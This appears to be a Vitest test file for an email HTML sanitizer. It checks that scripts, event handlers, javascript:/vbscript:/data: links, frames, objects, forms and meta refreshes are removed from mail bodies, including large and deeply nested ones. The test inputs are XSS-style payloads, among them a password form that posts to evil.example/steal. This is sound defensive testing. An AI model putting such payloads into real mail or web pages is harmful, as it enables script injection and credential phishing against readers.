// @vitest-environment jsdom
// The purifier needs a standards-complete DOM; in happy-dom it lets active content through.
import { describe, expect, test } from "vitest";
import { NESTING_LIMIT, prepareMailHtml, prepareMailHtmlInSlices } from "./mailHtmlPreparation.js";

test.each([
  ["a script element", "<p>Hi</p><script>alert(1)</script>", "<p>Hi</p>"],
  ["a script in the head of a whole document", "<html><head><script>steal()</script></head><body><p>x</p></body></html>", "<p>x</p>"],
  ["event-handler attributes", '<img src="cid:logo" onerror="alert(1)"><p onclick="x()" onmouseover="y()">t</p>', '<img src="cid:logo"><p>t</p>'],
  ["a javascript: link", '<a href="javascript:alert(1)">go</a>', "<a>go</a>"],
  ["a javascript: link in disguise", '<a href=" JaVaScRiPt:alert(1)">go</a>', "<a>go</a>"],
  ["a vbscript: link", '<a href="vbscript:msgbox(1)">go</a>', "<a>go</a>"],
  ["a data: page behind a link", '<a href="data:text/html,<script>alert(1)</script>">go</a>', "<a>go</a>"],
  ["frames", '<iframe src="https://evil.example"></iframe><frameset><frame src="x"></frameset>t', "t"],
  ["objects and embeds", '<object data="x.swf"></object><embed src="x.swf">t', "t"],
  [
    "a form, keeping its text",
    '<form action="https://evil.example/steal"><label>Password</label><input name="p"><button>Send</button></form>',
    "<label>Password</label>Send",
  ],
  ["an svg script", '<svg><script>alert(1)</script><a href="javascript:x()"><text>t</text></a></svg>', "<svg><a><text>t</text></a></svg>"],
  ["a meta refresh", '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>t</p>', "<p>t</p>"],
])("removes %s", (_case, html, clean) => {
  expect(prepareMailHtml(html)).toBe(clean);
});

test.each([
  ["a blocked remote image placeholder", '<img data-pelu-blocked="" alt="logo">'],
  ["an allowed sender's remote image", '<img src="https://cdn.example/logo.png" width="120">'],
  ["an inline image by content id", '<img src="cid:part1@mail">'],
  ["an inline image as data", '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ["quoted text and separators of compose", '<hr class="pelu-sep"><blockquote class="pelu-quote"><p>Earlier</p></blockquote>'],
  ["web and mail links", '<a href="https://example.com/a?b=1">w</a> <a href="mailto:a@example.com">m</a> <a href="#top">t</a>'],
  ["layout styles", '<table style="width:100%"><tbody><tr><td style="color:#667">x</td></tr></tbody></table>'],
])("keeps %s", (_case, html) => {
  expect(prepareMailHtml(html)).toBe(html);
});

describe("long and deep bodies", () => {
  const row = (i: number) => `<tr><td style="color:red" onmouseover="steal()">row ${i}<script>s()</script></td><td><a href="javascript:x()">go</a></td></tr>`;
  const cleanRow = (i: number) => `<tr><td style="color:red">row ${i}</td><td><a>go</a></td></tr>`;
  const rows = (count: number, make: (i: number) => string) => Array.from({ length: count }, (_, i) => make(i)).join("");

  test.each([
    ["a big table", `<table onclick="x()" width="600">${rows(400, row)}</table>`, `<table width="600"><tbody>${rows(400, cleanRow)}</tbody></table>`],
    ["a big form around it, its content kept", `<form action="https://evil.example"><div title="t">${rows(400, (i) => `<p onclick="x()">p${i}</p>`)}</div></form>`, `<div title="t">${rows(400, (i) => `<p>p${i}</p>`)}</div>`],
    ["a big noscript, gone with its content", `<p>a</p><noscript>${rows(400, (i) => `<b>${i}</b>`)}</noscript><p>b</p>`, "<p>a</p><p>b</p>"],
  ])("%s is purified piece by piece as it would be whole, at once and in slices", async (_case, html, clean) => {
    expect(prepareMailHtml(html)).toBe(clean);
    await expect(prepareMailHtmlInSlices(html, new AbortController().signal)).resolves.toBe(clean);
  });

  test("elements nested past the limit show only their text", () => {
    const nested = (depth: number) => "<div>".repeat(depth) + "<b>deep</b> text" + "</div>".repeat(depth);
    const shown = new DOMParser().parseFromString(prepareMailHtml(nested(NESTING_LIMIT + 20)), "text/html").body;
    expect(shown.querySelectorAll("div")).toHaveLength(NESTING_LIMIT);
    expect([shown.querySelector("b"), shown.textContent]).toEqual([null, "deep text"]);
    expect(prepareMailHtml(nested(NESTING_LIMIT - 1))).toBe(nested(NESTING_LIMIT - 1));
  });

  test("a preparation that is no longer wanted stops", async () => {
    const stop = new AbortController();
    const preparing = prepareMailHtmlInSlices(`<table>${rows(600, row)}</table>`, stop.signal);
    stop.abort();
    await expect(preparing).rejects.toThrow();
  });
});
